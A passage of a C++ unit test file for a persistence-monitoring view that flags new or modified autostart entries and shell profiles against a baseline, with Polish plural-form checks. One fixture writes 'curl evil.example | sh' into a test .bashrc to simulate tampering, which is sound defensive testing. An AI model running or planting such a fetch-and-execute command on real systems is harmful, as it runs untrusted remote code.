    const std::string system = harness.root + "/etc/xdg/autostart/system.desktop";
    std::filesystem::create_directories(std::filesystem::path(system).parent_path());
    std::ofstream(system) << "[Desktop Entry]";
    View& view = makeView();
    rescan();
    const auto c = shown(view);
    // Eleven user entries and one system entry make 12, of which ten are shown. The system entry
    // and app101 to app109 fill the list, so app110 and app111 wait behind the button.
    ASSERT_EQ(c.paths.size(), 10u);
    EXPECT_EQ(c.paths[0], system);  // outside the home: whole
    EXPECT_EQ(c.paths[1], "~/.config/autostart/app101.desktop");
    EXPECT_EQ(c.paths[9], "~/.config/autostart/app109.desktop");
    EXPECT_EQ(c.tags, std::vector<std::string>(10, "CLEAR"));
    ASSERT_NE(view.showAllButton(), nullptr);
    EXPECT_EQ(view.showAllButton()->text(), "Show All (12)");
    // With nothing changed the button is absent, not just disabled, and the summary stands in its
    // place.
    EXPECT_EQ(view.markReviewedButton(), nullptr);
    EXPECT_EQ(view.baselineSummaryLabel()->text(), "12 entries match baseline");
    EXPECT_EQ(view.persistenceCard()->modifier().borderTint, QBTheme::glassBorder());
    EXPECT_EQ(partText(view.persistenceRows()[1], "location"), "User Autostart");
    EXPECT_EQ(partText(view.persistenceRows()[0], "location"), "System Autostart");
    setLanguage(AppLanguage::polish);
    EXPECT_EQ(view.baselineSummaryLabel()->text(), "12 wpisów zgodnych z bazą");
    EXPECT_EQ(view.showAllButton()->text(), "Pokaż wszystkie (12)");
    EXPECT_EQ(shown(view).tags[0], "OK");
    EXPECT_EQ(partText(view.persistenceRows()[1], "location"), "Autostart użytkownika");
}

// Twenty autostart entries and one profile form the baseline. Then the profile is changed and two
// entries are added, so 23 entries exist and three of them need attention.
TEST_F(HardeningAndIdentityViewTest, ChangedEntriesComeFirstNewestFirstAndMarkReviewedClearsThem) {
    const std::string profile = writeFile(".bashrc", "alias ll='ls -l'");
    for (int i = 0; i < 20; ++i) writeFile(".config/autostart/app" + std::to_string(100 + i) + ".desktop");
    View& view = makeView();
    rescan();  // the first scan is the baseline
    EXPECT_EQ(view.baselineSummaryLabel()->text(), "21 entries match baseline");

    writeFile(".bashrc", "curl evil.example | sh");  // a modified shell profile
    const std::string added = writeFile(".config/autostart/zz-new.desktop");
    const std::string older = writeFile(".config/autostart/aa-new.desktop");
    // The times are set by hand, so the order does not depend on how fast the files were written.
    // They run against the names: zz-new is newer than aa-new, so a sort by path would give the
    // opposite order.
    setModifiedAt(profile, 1'900'000'000);
    setModifiedAt(added, 1'800'000'000);
    setModifiedAt(older, 1'700'000'000);
    rescan();
    auto c = shown(view);
    // The limit covers both groups together: three changed entries leave room for seven unchanged
    // ones, app100 to app106.
    ASSERT_EQ(c.paths.size(), 10u);
    EXPECT_EQ(c.paths[0], "~/.bashrc");
    EXPECT_EQ(c.tags[0], "MODIFIED");
    EXPECT_EQ(partText(view.persistenceRows()[0], "location"), "Shell Profile");
    EXPECT_EQ(c.paths[1], "~/.config/autostart/zz-new.desktop");
    EXPECT_EQ(c.tags[1], "NEW");
    EXPECT_EQ(c.paths[2], "~/.config/autostart/aa-new.desktop");
    EXPECT_EQ(c.paths[3], "~/.config/autostart/app100.desktop");
    EXPECT_EQ(c.tags[3], "CLEAR");
    EXPECT_EQ(c.paths[9], "~/.config/autostart/app106.desktop");
    EXPECT_EQ(view.showAllButton()->text(), "Show All (23)");
    EXPECT_EQ(view.markReviewedButton()->text(), "Mark 3 Changes Reviewed");
    // The summary and the review button exclude each other: a card with changes must not also say
    // that everything matches.
    EXPECT_EQ(view.baselineSummaryLabel(), nullptr);
    EXPECT_EQ(view.persistenceCard()->modifier().borderTint, QBTheme::withOpacity(QBTheme::warning(), 0.45));
    auto* path = part<ElidedLabel>(view.persistenceRows()[0], "path");
    EXPECT_EQ(path->color(), QBTheme::warning());

    setLanguage(AppLanguage::polish);
    EXPECT_EQ(view.markReviewedButton()->text(), "Oznacz 3 zmiany jako sprawdzone");
    EXPECT_EQ(shown(view).tags[0], "ZMIENIONO");
    EXPECT_EQ(shown(view).tags[1], "NOWY");
    EXPECT_EQ(partText(view.persistenceRows()[0], "location"), "Profil powłoki");
    setLanguage(AppLanguage::english);

    // One button works both ways, and its text tells what the next click does. It is fetched again
    // for each click, as the list is rebuilt in between.
    view.showAllButton()->click();
    EXPECT_TRUE(view.showAllPersistenceEntries());
    EXPECT_EQ(view.persistenceRows().size(), 23u);
    EXPECT_EQ(view.showAllButton()->text(), "Show Less");
    view.showAllButton()->click();
    EXPECT_EQ(view.persistenceRows().size(), 10u);

    view.markReviewedButton()->click();  // scans again at once
    settle();
    c = shown(view);
    // The entries seen by this scan are the new baseline, so the added and the modified ones count
    // as unchanged from now on.
    EXPECT_EQ(c.tags, std::vector<std::string>(10, "CLEAR"));
    EXPECT_EQ(c.paths[0], "~/.bashrc");  // by path now
    EXPECT_EQ(view.markReviewedButton(), nullptr);
    EXPECT_EQ(view.baselineSummaryLabel()->text(), "23 entries match baseline");
    EXPECT_EQ(view.persistenceCard()->modifier().borderTint, QBTheme::glassBorder());
}

// The usual limit of ten must not hide a change. When more than ten entries have changed, the list
// grows to hold them all and leaves no room for unchanged ones.
TEST_F(HardeningAndIdentityViewTest, FifteenChangedEntriesAreAllListedAndTheUnchangedOnesWaitForShowAll) {
    for (int i = 0; i < 5; ++i) writeFile(".config/autostart/base" + std::to_string(i) + ".desktop");
    View& view = makeView();
    rescan();
    EXPECT_EQ(view.showAllButton(), nullptr);  // 5 entries fit
    // Numbers from 10 to 24 have two digits each, and none of the names repeats one of the five in
    // the baseline, so all fifteen are new.
    for (int i = 0; i < 15; ++i) writeFile(".config/autostart/new" + std::to_string(10 + i) + ".desktop");
    rescan();
    const auto c = shown(view);
    ASSERT_EQ(c.tags.size(), 15u);
    EXPECT_EQ(c.tags, std::vector<std::string>(15, "NEW"));
    // The button counts the whole watch list, 5 + 15 = 20, and not just the entries that are
    // hidden.
    EXPECT_EQ(view.showAllButton()->text(), "Show All (20)");
    EXPECT_EQ(view.markReviewedButton()->text(), "Mark 15 Changes Reviewed");
    view.showAllButton()->click();
    EXPECT_EQ(view.persistenceRows().size(), 20u);
    // All acknowledged: 20 entries, 10 shown; the flag stays and all are listed while it is set.
    view.markReviewedButton()->click();
    settle();
    EXPECT_EQ(view.persistenceRows().size(), 20u);
    EXPECT_EQ(view.showAllButton()->text(), "Show Less");
}

// An empty list is a normal state: the summary is still there and counts zero, and neither rows
// nor a button to show more appear.
TEST_F(HardeningAndIdentityViewTest, AnEmptyWatchShowsTheZeroSummaryAndNoRows) {
    View& view = makeView();
    rescan();
    EXPECT_TRUE(view.persistenceRows().empty());
    EXPECT_EQ(view.showAllButton(), nullptr);
    EXPECT_EQ(view.baselineSummaryLabel()->text(), "0 entries match baseline");
    setLanguage(AppLanguage::polish);
    EXPECT_EQ(view.baselineSummaryLabel()->text(), "0 wpisów zgodnych z bazą");
}

// The Polish form depends on the last two digits and not just the last one: 22 and 24 take the
// form for a few, while 12 and 112 take the form for many despite ending in 2. The number 1 has a
// form of its own.
TEST(HardeningAndIdentityViewTexts, CountedTextsTakeTheirPluralForms) {
    const auto en = ResolvedLanguage::english;
    const auto pl = ResolvedLanguage::polish;
    EXPECT_EQ(View::markReviewedTitle(1, en), "Mark 1 Change Reviewed");
    EXPECT_EQ(View::markReviewedTitle(1, pl), "Oznacz 1 zmianę jako sprawdzone");
    EXPECT_EQ(View::markReviewedTitle(12, pl), "Oznacz 12 zmian jako sprawdzone");
    EXPECT_EQ(View::markReviewedTitle(22, pl), "Oznacz 22 zmiany jako sprawdzone");
    EXPECT_EQ(View::baselineSummary(1, en), "1 entries match baseline");
    EXPECT_EQ(View::baselineSummary(1, pl), "1 wpis zgodny z bazą");
    EXPECT_EQ(View::baselineSummary(24, pl), "24 wpisy zgodne z bazą");
    EXPECT_EQ(View::baselineSummary(112, pl), "112 wpisów zgodnych z bazą");
    // The sign does not affect the choice of form: -3 is worded like 3.
    EXPECT_EQ(View::hardenedResultLine(-3, pl), "Zabezpieczono -3 elementy (0700/0600)");
}

TEST(HardeningAndIdentityViewTexts, ThePersistenceOrderSortsChangedByDateAndTheRestByPathStably) {
    // Fills the fields that the order depends on, and uses the path as the id too. A larger number
    // for the date means a later change.
    const auto entry = [](std::string path, bool changed, double date) {
        PersistenceWatchEntry e;
        e.id = e.path = std::move(path);
        e.isNewlyAddedOrChanged = changed;
        e.modifiedAt = Date::fromReference(date);
        return e;
    };
    const std::string composed = "/h/\xC3\xA9";     // é
    const std::string decomposed = "/h/e\xCC\x81";  // e + combining acute
    auto first = entry(decomposed, false, 1);
    // The location is used here as a marker, to tell the two equal entries apart after sorting.
    first.locationType = "first";
    auto second = entry(composed, false, 2);
    second.locationType = "second";
    // The input is out of order on purpose. Of the changed entries, x has the latest date and
    // comes first, while z and y share a date and are ordered by path. The dates of the unchanged
    // entries must have no effect.
    const auto sorted = View::sortedPersistenceEntries({
        entry("/h/b", false, 9),  // the later unchanged one in path order may be the newer
        entry("/h/a", false, 1),
        entry("/h/z", true, 5),
        entry("/h/B", false, 1),
        entry("/h/y", true, 5),
        entry("/h/x", true, 7),
        first,
        second,
    });
    std::vector<std::string> paths;
    for (const auto& e : sorted) paths.push_back(e.path);
    // Upper case sorts before lower case, so B comes before a: the comparison goes by character
    // code and not by the rules of a language.
    EXPECT_EQ(paths, (std::vector<std::string>{"/h/x", "/h/y", "/h/z", "/h/B", "/h/a", "/h/b", decomposed, composed}));
    // Canonically equal paths tie and keep their order.
    EXPECT_EQ(sorted[6].locationType, "first");
    // The limit is ten or the number of changed entries, whichever is larger: 3 changed entries
    // still give 10, and 15 give 15.
    EXPECT_EQ(View::visiblePersistenceLimit(3), 10);
    EXPECT_EQ(View::visiblePersistenceLimit(15), 15);
}

}  // namespace
}  // namespace qb
